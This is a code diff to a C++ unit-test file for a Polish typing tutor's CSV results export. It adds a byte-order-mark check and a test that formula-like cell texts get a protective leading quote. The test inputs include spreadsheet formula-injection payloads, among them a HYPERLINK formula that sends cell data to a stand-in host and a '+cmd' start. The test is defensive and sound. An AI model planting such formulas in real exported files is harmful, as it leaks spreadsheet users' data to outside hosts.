@@ -27,12 +27,16 @@ ResultRow sampleRow(const QString& kind = QStringLiteral("Lekcja 1: dferjkui")) 
     return row;
 }
 
+const std::string bom = "\xEF\xBB\xBF";
 const std::string header =
-    "Data,Ćwiczenie,Słownik,Znaki,Błędy,Czas [s],Znaki/min,WPM,Faktyczne znaki/min,Ocena\r\n";
+    bom + "Data,Ćwiczenie,Słownik,Znaki,Błędy,Czas [s],Znaki/min,WPM,Faktyczne znaki/min,Ocena\r\n";
 
-// The records of an RFC 4180 text; a text that breaks the grammar fails the test.
+// The records of an RFC 4180 text after the byte-order mark; a text that breaks the grammar
+// fails the test.
 std::vector<std::vector<QString>> parseCsv(const std::string& bytes) {
-    const QString text = QString::fromUtf8(bytes);
+    if (!bytes.starts_with(bom))
+        ADD_FAILURE() << "no byte-order mark";
+    const QString text = QString::fromUtf8(bytes.substr(std::min(bom.size(), bytes.size())));
     std::vector<std::vector<QString>> records(1);
     QString field;
     qsizetype i = 0;
@@ -144,6 +148,54 @@ TEST(ResultsCsv, QuotesOnlyFieldsWithACommaQuoteOrLineBreak) {
                                                  ",polski,12345,7,61.3,181,36,170,bardzo dobry\r\n")
             << c.kind;
     }
+}
+
+// A text a spreadsheet would run as a formula gets a ' in front: at its start, and after a ';',
+// tab or line break, where a reader splitting at the Polish list separator starts a cell.
+TEST(ResultsCsv, FormulaTextsGetAQuoteInFront) {
+    const struct {
+        const char* kind;
+        const char* field;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
+        {"+cmd", "'+cmd"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"=", "'="},
+        {"-", "'-"},
+        {"\t=1+1", "'\t'=1+1"},
+        {"\r=1+1", "\"'\r'=1+1\""},
+        {"\r\n@x", "\"'\r\n'@x\""},
+        {"lekcja;=1+1;.txt", "lekcja;'=1+1;.txt"},
+        {"a;;-b", "a;;'-b"},
+        {"a;\"=1+1\"", "\"a;'\"\"=1+1\"\"\""},
+        {"dwa\n+wiersze", "\"dwa\n'+wiersze\""},
+        // Harmless starts stay as they are.
+        {"'=już tekst", "'=już tekst"},
+        {" =1+1", " =1+1"},
+        {"\"=1+1\"", "\"\"\"=1+1\"\"\""},
+        {"a=b-c+d@e", "a=b-c+d@e"},
+        {"Lekcja 9: ąęśżźćńłó", "Lekcja 9: ąęśżźćńłó"},
+    };
+    for (const auto& c : cases) {
+        const std::string csv = resultsCsv({sampleRow(QString::fromUtf8(c.kind))});
+        EXPECT_EQ(csv.substr(header.size()), std::string("2024-03-05 07:08:09,") + c.field +
+                                                 ",polski,12345,7,61.3,181,36,170,bardzo dobry\r\n")
+            << c.kind;
+    }
+
+    // Every text column is guarded; numbers, even the negative ones the program never records,
+    // stay numbers.
+    ResultRow row = sampleRow(QStringLiteral("-"));
+    row.dictionary = QStringLiteral("=polski");
+    row.grade = QStringLiteral("@dobry");
+    row.typed = -5;
+    row.errors = -1;
+    row.elapsedMs = -1'250;
+    row.speed = -181;
+    EXPECT_EQ(resultsCsv({row}).substr(header.size()),
+              "2024-03-05 07:08:09,'-,'=polski,-5,-1,-1.3,-181,36,170,'@dobry\r\n");
 }
 
 TEST(ResultsCsv, SecondsHaveOneDecimalRoundedHalfAwayFromZero) {
